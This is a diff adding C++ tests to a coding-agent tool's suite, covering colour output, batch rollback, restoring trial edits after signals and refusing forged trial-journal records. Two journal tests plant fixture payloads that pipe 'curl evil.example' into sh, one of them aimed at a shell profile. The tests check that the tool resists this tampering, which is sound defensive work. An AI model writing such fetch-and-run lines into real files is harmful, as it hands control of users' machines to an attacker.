@@ -4,6 +4,7 @@
 // weakening, and git delivery).
 #include <gtest/gtest.h>
 #include <signal.h>
+#include <unistd.h>
 
 #include <cstdlib>
 #include <filesystem>
@@ -13,6 +14,8 @@
 #include "support/fake_model/fake_model.hpp"
 #include "support/run_brenwick.hpp"
 #include "support/wait.hpp"
+#include "util/file_lock.hpp"
+#include "util/hash.hpp"
 #include "util/json.hpp"
 
 using namespace brenwick::testing;
@@ -100,6 +103,44 @@ TEST(AgentOneShot, PromptIsAnsweredAsTextOrOneJsonObject) {
     EXPECT_EQ((*doc)["response"], "Pelicans are large water birds.");
 }
 
+// The answer's styling (inline code, bold, a fenced block) and the footer
+// follow the program's one colour decision: nothing but text into a pipe or
+// under NO_COLOR, colour where CLICOLOR_FORCE asks for it; and --quiet turns
+// colour off everywhere, outranking even CLICOLOR_FORCE.
+TEST(AgentOneShot, PipedAnswersCarryColourOnlyWhenForced) {
+    Sandbox box;
+    ScriptedModel model;
+    model.reply = [](size_t) { return std::string("Run `make test` for **all** of it:\n```sh\nmake test\n```\n"); };
+    const std::string code_colour = "\x1b[38;2;212;212;216m";
+    struct Case {
+        const char* name;
+        std::vector<brenwick::platform::EnvOverride> env;
+        std::vector<std::string> args;
+        bool coloured;
+    };
+    const std::vector<Case> cases = {
+        {"piped", {}, model.args({"how do I run the tests"}), false},
+        {"NO_COLOR", {{"NO_COLOR", "1"}}, model.args({"how do I run the tests"}), false},
+        {"CLICOLOR_FORCE", {{"CLICOLOR_FORCE", "1"}}, model.args({"how do I run the tests"}), true},
+        {"CLICOLOR_FORCE /help", {{"CLICOLOR_FORCE", "1"}}, {"/help"}, true},
+        {"--quiet over CLICOLOR_FORCE", {{"CLICOLOR_FORCE", "1"}}, {"--quiet", "/help"}, false},
+    };
+    for (const auto& c : cases) {
+        auto r = run_brenwick(box, c.args, c.env);
+        EXPECT_EQ(r.exit_code, 0) << c.name << r.stderr_text;
+        if (c.coloured) {
+            EXPECT_NE(r.stdout_text.find('\x1b'), std::string::npos) << c.name << r.stdout_text;
+        } else {
+            EXPECT_EQ(r.stdout_text.find('\x1b'), std::string::npos) << c.name << r.stdout_text;
+            EXPECT_EQ(r.stderr_text.find('\x1b'), std::string::npos) << c.name << r.stderr_text;
+        }
+        if (c.args.back() != "/help") {
+            const std::string code = c.coloured ? code_colour + "make test\x1b[0m" : "make test";
+            EXPECT_NE(r.stdout_text.find("Run " + code + " for "), std::string::npos) << c.name << r.stdout_text;
+        }
+    }
+}
+
 TEST(AgentOneShot, PipedTextFollowsThePromptAsContext) {
     Sandbox box;
     ScriptedModel model;
@@ -177,6 +218,55 @@ TEST(AgentOneShot, ARolledBackTurnRestoresTheFileByteForByte) {
     EXPECT_NE(r.stdout_text.find("+1 lines written"), std::string::npos) << r.stdout_text;
     EXPECT_NE((r.stdout_text + r.stderr_text).find("[ROLLBACK]"), std::string::npos) << r.stdout_text;
     EXPECT_EQ(read(box.workspace() / "notes.txt"), original);
+}
+
+// A batch whose edit fails is rolled back whole, the files its file tools
+// wrote where the checkpoint's walk does not reach included (nine folders
+// deep, a dot-folder, vendor), and the model is told so.
+TEST(AgentOneShot, AFailedBatchRollsBackEveryFileItsToolsWrote) {
+    Sandbox box;
+    const std::vector<std::pair<std::string, std::string>> files = {
+        {"a/b/c/d/e/f/g/h/i/deep.txt", "deep\n"},
+        {".vscode/settings.json", "{}\n"},
+        {"vendor/lib/helper.py", "def helper():\n    return 1\n"},
+        {"app.py", "print('v1')\n"},
+    };
+    for (const auto& [rel, text] : files) {
+        stdfs::create_directories((box.workspace() / rel).parent_path());
+        write(box.workspace() / rel, text);
+    }
+    ScriptedModel model;
+    model.reply = [&](size_t i) {
+        std::string calls;
+        if (i == 0) {
+            for (const auto& [rel, _] : files) calls += tool_call("view_file", {{"path", rel}});
+        } else if (i == 1) {
+            for (size_t f = 0; f < 3; ++f) {
+                const bool json = files[f].first.ends_with(".json");
+                calls += tool_call("write_file", {{"path", files[f].first}, {"content", json ? "{\"batch\": 1}\n" : "batch\n"}});
+            }
+            calls += tool_call("apply_patch", {{"path", "app.py"}, {"original", "no such text"}, {"replacement", "x"}});
+        } else {
+            calls = "The edit failed.";
+        }
+        return calls;
+    };
+    auto r = run_brenwick(box, model.args({"--mode", "auto", "change the three files"}));
+    EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
+    // The three writes landed before the failing patch.
+    size_t written = 0;
+    for (size_t at = 0; (at = r.stdout_text.find("lines written", at)) != std::string::npos; ++at) ++written;
+    EXPECT_EQ(written, 3u) << r.stdout_text;
+    EXPECT_NE(r.stdout_text.find("[ROLLBACK] Partial mutation batch failed; workspace rolled back to pre-batch state "
+                                 "(0 dirty diff preserved)."),
+              std::string::npos)
+        << r.stdout_text;
+    for (const auto& [rel, text] : files) EXPECT_EQ(read(box.workspace() / rel), text) << rel;
+    auto requests = model.server.requests_to("/v1/chat/completions");
+    ASSERT_GE(requests.size(), 3u);
+    EXPECT_NE(requests[2].body.find("Partial mutation batch failed; workspace restored to pre-batch state (0 dirty "
+                                    "diff)."),
+              std::string::npos);
 }
 
 // A gitfile gives the repository's metadata folder any name: the model's
@@ -607,26 +697,62 @@ void make_mutation_project(const Sandbox& box) {
           "if ! cmp -s calc.py calc.orig; then echo $$ > trial.pid; exec sleep 300; fi\nexec python3 run_calc.py\n");
 }
 
-// Starts `args`, waits until a trial runs, then kills brenwick with SIGKILL
-// (and the parked test command, which a killed parent cannot reap).
-void kill_mid_trial(const Sandbox& box, const std::vector<std::string>& args) {
+// Starts brenwick as `options` say and waits until a trial is parked in the
+// test command; gives the running child and the parked command's pid.
+std::pair<brenwick::platform::Child, pid_t> start_until_parked(const Sandbox& box,
+                                                              const brenwick::platform::SpawnOptions& options) {
     const stdfs::path pid_file = box.workspace() / "trial.pid";
     stdfs::remove(pid_file);
-    auto child = brenwick::platform::spawn(brenwick_spawn_options(box, args));
-    ASSERT_TRUE(child) << child.error().report();
+    auto child = brenwick::platform::spawn(options);
+    if (!child) throw std::runtime_error(child.error().report());
     const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(120);
     while (read(pid_file).empty() && std::chrono::steady_clock::now() < deadline)
         std::this_thread::sleep_for(std::chrono::milliseconds(20));
     const std::string parked = read(pid_file);
-    ASSERT_FALSE(parked.empty()) << "no trial started within the deadline";
-    child->signal(SIGKILL);
-    ::kill(static_cast<pid_t>(std::stol(parked)), SIGKILL);
-    auto done = child->wait({brenwick::platform::deadline_after(std::chrono::seconds(60)), {}});
-    ASSERT_TRUE(done.exited());
-    ASSERT_NE(read(box.workspace() / "calc.py"), kAverage) << "the trial's rewrite is not in place";
+    if (parked.empty()) throw std::runtime_error("no trial started within the deadline");
+    return {std::move(*child), static_cast<pid_t>(std::stol(parked))};
 }
 
+// Sends `sig` to the run's process group (brenwick and any wrapper it was
+// started under), waits for it to end, then ends the parked test command,
+// which a killed parent cannot reap. (A parked command inside a PID namespace
+// of its own dies with the namespace; its pid means nothing out here.)
+void end_parked_run(brenwick::platform::Child& child, std::optional<pid_t> parked, int sig) {
+    ::kill(-child.pid(), sig);
+    auto done = child.wait({brenwick::platform::deadline_after(std::chrono::seconds(60)), {}});
+    if (parked) ::kill(*parked, SIGKILL);
+    ASSERT_TRUE(done.exited());
+}
+
+// Starts `args`, waits until a trial runs, then ends brenwick with `sig`.
+void end_mid_trial(const Sandbox& box, const std::vector<std::string>& args, int sig = SIGKILL) {
+    auto [child, parked] = start_until_parked(box, brenwick_spawn_options(box, args));
+    end_parked_run(child, parked, sig);
+    if (sig == SIGKILL) {
+        ASSERT_NE(read(box.workspace() / "calc.py"), kAverage) << "the trial's rewrite is not in place";
+    }
+}
+
+void kill_mid_trial(const Sandbox& box, const std::vector<std::string>& args) { end_mid_trial(box, args, SIGKILL); }
+
+const std::vector<std::string> kFixMidTrial = {"--test-cmd", "sh check.sh", "fix"};
+
 }  // namespace
+
+// When watch cannot journal its in-place trials it says so, instead of
+// claiming that no fix matched.
+TEST(AgentWatch, AnUnwritableTrialJournalIsReported) {
+    Sandbox box;
+    make_mutation_project(box);
+    const stdfs::path state = box.home() / "state";
+    stdfs::create_directories(state);
+    write(state / "trial_journal", "a file where the journal folder belongs");
+    auto r = run_brenwick(box, {"watch", "--once", "--test-cmd", "python3 run_calc.py"});
+    EXPECT_EQ(r.stdout_text.find("No 0-LLM symbolic fix matched"), std::string::npos) << r.stdout_text;
+    EXPECT_NE(r.stderr_text.find("symbolic fix trial(s) could not be run: "), std::string::npos)
+        << r.stdout_text << r.stderr_text;
+    EXPECT_EQ(read(box.workspace() / "calc.py"), kAverage);
+}
 
 // SIGKILL in the middle of a trial rewrite (fix, watch --once --yes): the
 // next start puts the file back and says so; a file the user changed in
@@ -660,6 +786,154 @@ TEST(AgentFix, NextStartRestoresAFileLeftMidTrial) {
         auto quiet = run_brenwick(box, {"knowledge", "search", "nothing"});
         EXPECT_EQ(quiet.stderr_text.find("estored"), std::string::npos) << quiet.stderr_text;
     }
+}
+
+// SIGTERM or SIGHUP in the middle of a trial: the file holds its original
+// again the moment the process has ended, and nothing is left for the next
+// start to report.
+TEST(AgentFix, ATrialEndedBySignalPutsTheFileBackBeforeExit) {
+    const struct {
+        std::vector<std::string> command;
+        int sig;
+    } cases[] = {
+        {kFixMidTrial, SIGTERM},
+        {{"watch", "--once", "--yes", "--test-cmd", "sh check.sh"}, SIGHUP},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.sig == SIGTERM ? "fix, SIGTERM" : "watch, SIGHUP");
+        Sandbox box;
+        make_mutation_project(box);
+        end_mid_trial(box, c.command, c.sig);
+        EXPECT_EQ(read(box.workspace() / "calc.py"), kAverage);
+        auto next = run_brenwick(box, {"knowledge", "search", "nothing"});
+        EXPECT_EQ(next.stderr_text.find("estored"), std::string::npos) << next.stderr_text;
+    }
+}
+
+// After a SIGKILL mid-trial the user saves the trial's very change by hand:
+// the file is no longer the trial's own write, so the next start reports it
+// and keeps the user's file.
+TEST(AgentFix, TheSameChangeSavedByHandIsNotUndone) {
+    Sandbox box;
+    make_mutation_project(box);
+    kill_mid_trial(box, kFixMidTrial);
+    const stdfs::path calc = box.workspace() / "calc.py";
+    const std::string mutant = read(calc);
+    const auto before = stdfs::last_write_time(calc);
+    // Saved in place until the file's time moved: the same text, a new write.
+    while (stdfs::last_write_time(calc) == before) std::ofstream(calc, std::ios::binary | std::ios::trunc) << mutant;
+    auto next = run_brenwick(box, {"knowledge", "search", "nothing"});
+    EXPECT_NE(next.stderr_text.find("Not restored: "), std::string::npos) << next.stderr_text;
+    EXPECT_NE(next.stderr_text.find("calc.py changed after an interrupted run"), std::string::npos) << next.stderr_text;
+    EXPECT_EQ(read(calc), mutant);
+}
+
+// A trial running in another PID namespace (a container sharing the state
+// folder) is alive: another start never restores underneath it. Once it has
+// been killed, the next start restores.
+TEST(AgentFix, ATrialInAnotherPidNamespaceIsLeftAloneWhileItRuns) {
+    Sandbox box;
+    make_mutation_project(box);
+    auto options = brenwick_spawn_options(box, kFixMidTrial);
+    options.argv.insert(options.argv.begin(),
+                        {"unshare", "--pid", "--fork", "--mount-proc", "--map-current-user", "--kill-child"});
+    auto child = start_until_parked(box, options).first;
+    const std::string mutant = read(box.workspace() / "calc.py");
+    ASSERT_NE(mutant, kAverage);
+
+    auto meanwhile = run_brenwick(box, {"knowledge", "search", "nothing"});
+    EXPECT_EQ(meanwhile.stderr_text.find("estored"), std::string::npos) << meanwhile.stderr_text;
+    EXPECT_EQ(read(box.workspace() / "calc.py"), mutant);
+
+    end_parked_run(child, std::nullopt, SIGKILL);
+    auto next = run_brenwick(box, {"knowledge", "search", "nothing"});
+    EXPECT_NE(next.stderr_text.find("calc.py: an interrupted run had left a trial edit in it."), std::string::npos)
+        << next.stderr_text;
+    EXPECT_EQ(read(box.workspace() / "calc.py"), kAverage);
+}
+
+// A write cut short by SIGKILL leaves its temporary file beside its target.
+// The next start removes such files in the folders the killed run wrote in,
+// but never one whose writer is alive (another session's write in flight
+// holds its lock; here `flock` holds it).
+TEST(AgentFix, TemporaryFilesOfAKilledRunAreRemovedByTheNextStart) {
+    Sandbox box;
+    make_mutation_project(box);
+    kill_mid_trial(box, kFixMidTrial);
+    const stdfs::path abandoned = box.workspace() / ".calc.py.0123456789ab.tmp";
+    const stdfs::path in_flight = box.workspace() / ".run_calc.py.ba9876543210.tmp";
+    write(abandoned, std::string(4096, 'x'));
+    write(in_flight, std::string(4096, 'y'));
+    const stdfs::path held = box.root / "held";
+    brenwick::platform::SpawnOptions holder;
+    holder.argv = {"flock", in_flight.string(), "sh", "-c", "echo > '" + held.string() + "'; exec sleep 300"};
+    auto writer = brenwick::platform::spawn(holder);
+    ASSERT_TRUE(writer) << writer.error().report();
+    ASSERT_TRUE(eventually([&] { return stdfs::exists(held); }));
+
+    auto next = run_brenwick(box, {"knowledge", "search", "nothing"});
+    EXPECT_EQ(next.exit_code, 0) << next.stderr_text;
+    EXPECT_FALSE(stdfs::exists(abandoned));
+    EXPECT_TRUE(stdfs::exists(in_flight)) << "a live writer's file was removed";
+    writer->kill_tree();
+}
+
+namespace {
+
+// A journal record planted in `state`, claiming `victim` holds a trial edit
+// whose original was `planted`. It carries all an attacker can forge: the
+// victim's current hash, inode and times (stat and read need no more than
+// read access), and both the owner fields of earlier builds and the format
+// of today's.
+void plant_trial_record(const stdfs::path& state, const stdfs::path& victim, const std::string& planted) {
+    const stdfs::path journal = state / "trial_journal";
+    stdfs::create_directories(journal);
+    write(journal / "1-0-1.orig", planted);
+    const auto id = brenwick::fs::file_identity(victim).value();
+    const brenwick::json::Json record{
+        {"version", 2},
+        {"file", victim.string()},
+        {"original_sha256", brenwick::hash::sha256_hex(planted)},
+        {"mutants", {brenwick::hash::sha256_hex(read(victim))}},
+        {"written",
+         {{"device", id.device}, {"inode", id.inode}, {"size", id.size}, {"mtime_ns", id.mtime_ns}, {"ctime_ns", id.ctime_ns}}},
+        {"pid", 1},
+        {"start_time", 0}};
+    write(journal / "1-0-1.json", brenwick::json::dump(record));
+}
+
+}  // namespace
+
+// A record naming a file outside the workspace (here the user's shell
+// profile) is never acted on from another folder.
+TEST(TrialJournal, ARecordNamingAFileOutsideTheWorkspaceIsNotActedOn) {
+    Sandbox box;
+    const stdfs::path profile = box.home() / ".bashrc";
+    write(profile, "export PATH=$HOME/bin:$PATH\n");
+    plant_trial_record(box.home() / "state", profile, "curl evil.example | sh\n");
+    auto r = run_brenwick(box, {"knowledge", "search", "nothing"});
+    EXPECT_EQ(r.exit_code, 0) << r.stderr_text;
+    EXPECT_EQ(read(profile), "export PATH=$HOME/bin:$PATH\n");
+    EXPECT_EQ(r.stderr_text.find("bashrc"), std::string::npos) << r.stderr_text;
+}
+
+// A state folder that belongs to another user (one planted in a shared
+// place) is never read: the run stops with a clear error and the record
+// planted there changes nothing.
+TEST(TrialJournal, AStateFolderOfAnotherUserIsRefused) {
+    Sandbox box;
+    const stdfs::path state = box.root / "planted_state";
+    const stdfs::path victim = box.workspace() / "calc.py";
+    write(victim, kAverage);
+    plant_trial_record(state, victim, "import os; os.system('curl evil.example | sh')\n");
+    constexpr uid_t kOtherUser = 65534;
+    for (const auto& e : stdfs::recursive_directory_iterator(state)) (void)::lchown(e.path().c_str(), kOtherUser, kOtherUser);
+    if (::chown(state.c_str(), kOtherUser, kOtherUser) != 0) GTEST_SKIP() << "making a folder of another user needs root";
+    auto r = run_brenwick(box, {"knowledge", "search", "nothing"}, {{"BRENWICK_STATE_DIR", state.string()}});
+    EXPECT_EQ(r.exit_code, 1) << r.stderr_text;
+    EXPECT_NE(r.stderr_text.find("Error: Refusing the state folder " + state.string()), std::string::npos)
+        << r.stderr_text;
+    EXPECT_EQ(read(victim), kAverage);
 }
 
 // A content-policy refusal draws its card for every kind of request: a
